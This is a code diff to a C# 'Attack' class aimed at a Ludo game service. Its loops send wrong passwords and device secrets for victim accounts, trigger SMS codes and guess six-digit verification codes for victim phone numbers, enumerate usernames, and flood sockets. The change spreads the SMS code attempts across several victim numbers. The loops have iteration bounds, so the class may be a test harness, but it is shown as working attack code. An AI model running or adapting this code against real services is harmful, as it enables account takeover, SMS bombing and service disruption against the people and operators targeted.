@@ -13,7 +13,7 @@ using Ludo.Net.Protocol;
 /// player's account, phone codes and wrong guesses for a player's number, existence checks, and one account
 /// opening socket after socket and flooding messages. Each loop stops at its iteration bound or when stopped.
 /// </summary>
-internal sealed class Attack(ServiceEndpoint endpoint, Func<string, string> proof, string[] victimUsers, string victimNumber, string[]? kinds = null,
+internal sealed class Attack(ServiceEndpoint endpoint, Func<string, string> proof, string[] victimUsers, string[] victimNumbers, string[]? kinds = null,
     int loopsPerKind = 16, int ranges = 0)
 {
     private readonly ConcurrentDictionary<string, HttpClient> _clients = new(StringComparer.Ordinal);
@@ -92,8 +92,8 @@ internal sealed class Attack(ServiceEndpoint endpoint, Func<string, string> proo
             if (On("secrets")) loops.Add(Loop("wrong secrets", 102, n, stop, (http, _, k) => PostAsync(http, Routes.Authenticate,
                 $"{{\"gameId\":\"vornek-ludo\",\"connectionId\":\"simpleuser\",\"args\":{{\"username\":\"{victimUsers[(n + k) % victimUsers.Length]}\",\"password\":\"AAAAAA==\",\"devicesecret\":\"wrong-secret-{n}-{k}-0123456789\"}}}}")));
             if (On("codes")) loops.Add(Loop("codes", 103, n, stop, (http, _, k) => k % 2 == 0
-                ? PostAsync(http, Routes.PhoneSend, $"{{\"countryCode\":\"+91\",\"number\":\"{victimNumber}\"}}")
-                : PostAsync(http, Routes.PhoneVerify, $"{{\"countryCode\":\"+91\",\"number\":\"{victimNumber}\",\"code\":\"{k % 1_000_000:D6}\"}}")));
+                ? PostAsync(http, Routes.PhoneSend, $"{{\"countryCode\":\"+91\",\"number\":\"{victimNumbers[(n + k / 2) % victimNumbers.Length]}\"}}")
+                : PostAsync(http, Routes.PhoneVerify, $"{{\"countryCode\":\"+91\",\"number\":\"{victimNumbers[(n + k / 2) % victimNumbers.Length]}\",\"code\":\"{k % 1_000_000:D6}\"}}")));
             if (On("checks")) loops.Add(Loop("existence checks", 104, n, stop, (http, _, k) => PostAsync(http, Routes.Authenticate,
                 $"{{\"gameId\":\"vornek-ludo\",\"connectionId\":\"simpleuser\",\"args\":{{\"checkusername\":\"true\",\"username\":\"7{k:D9}\"}}}}")));
             if (On("sockets")) loops.Add(SocketLoop(105, n, stop));
